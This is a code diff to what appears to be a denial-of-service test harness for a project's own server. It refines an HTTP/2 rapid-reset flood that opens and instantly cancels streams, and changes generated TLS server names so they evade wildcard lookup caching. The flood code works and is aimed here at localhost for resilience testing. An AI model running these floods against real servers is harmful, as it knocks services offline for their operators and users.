@@ -17,7 +17,7 @@
 //   h2-window    h2 connections with SETTINGS_INITIAL_WINDOW_SIZE=0, each
 //                with `streams` GETs of a large file (count, streams, path)
 //   rapid-reset  h2 connections opening streams and cancelling them at once
-//                (count, streams: in flight per connection, max: streams in all)
+//                (count, streams: not yet closed per connection, max: streams in all)
 //   tls-names    TLS handshakes, each with a server name of its own (parallel, max)
 //   json         POST /whisperLogin with a JSON body of `mib` MiB (parallel)
 // Every attack also takes `small` (the small file's path, for idle,
@@ -269,7 +269,7 @@ async function h2Window(count, streams, path) {
 }
 
 // Sessions that open streams and cancel each at once (RST_STREAM), at most
-// `inflight` not yet cancelled per session, `max` streams in all.
+// `inflight` not yet closed per session, `max` streams in all.
 async function rapidReset(count, inflight, max) {
   stats.streamsSent = 0;
   const { NGHTTP2_CANCEL } = http2.constants;
@@ -293,25 +293,34 @@ async function rapidReset(count, inflight, max) {
       stats.opened++;
       sessions.add(session);
       const closed = new Promise((resolve) => session.once('close', resolve));
-      // Each turn of the event loop: a batch of streams, each cancelled as
-      // soon as it is sent.
+      // Streams are sent and cancelled at once, at most `inflight` of them
+      // not yet closed on the session: the client's own queue stays bounded
+      // when the server reads slower than it is sent to.
+      let live = 0;
+      let freed = null;
       while (!session.destroyed && !session.closed && timeLeft() && !stopping && stats.streamsSent < max) {
-        for (let i = 0; i < inflight && stats.streamsSent < max; i++) {
-          let stream;
-          try {
-            stream = session.request({ ':path': SMALL, ':authority': 'localhost' }, { endStream: true });
-          } catch {
-            break;
-          }
-          stats.streamsSent++;
-          stream.on('error', () => {});
-          stream.close(NGHTTP2_CANCEL);
+        if (live >= inflight) {
+          await new Promise((resolve) => {
+            freed = resolve;
+            setTimeout(resolve, 50).unref();
+          });
+          continue;
         }
-        await new Promise((resolve) => setImmediate(resolve));
-        // Lets the socket drain: a session with much unsent waits.
-        while (session.socket && session.socket.writableLength > 1 << 20 && !session.destroyed) {
-          await new Promise((resolve) => setTimeout(resolve, 5));
+        let stream;
+        try {
+          stream = session.request({ ':path': SMALL, ':authority': 'localhost' }, { endStream: true });
+        } catch {
+          break;
         }
+        stats.streamsSent++;
+        live++;
+        stream.on('error', () => {});
+        stream.on('close', () => {
+          live--;
+          if (freed) freed();
+          freed = null;
+        });
+        stream.close(NGHTTP2_CANCEL);
       }
       if (!session.destroyed && !session.closed && !stopping && timeLeft() && stats.streamsSent < max) {
         await closed;
@@ -361,7 +370,9 @@ async function tlsNames(parallel, max) {
     });
   const worker = async () => {
     while (timeLeft() && next < max) {
-      const name = `n${next++}-${tag}.attack.test`;
+      // One dot only: a server that looks a name up without its first
+      // label (a wildcard's lookup) sees each of these as a name of its own.
+      const name = `n${next++}-${tag}.test`;
       stats.attempts++;
       if (await one(name)) stats.handshakes++;
       else {
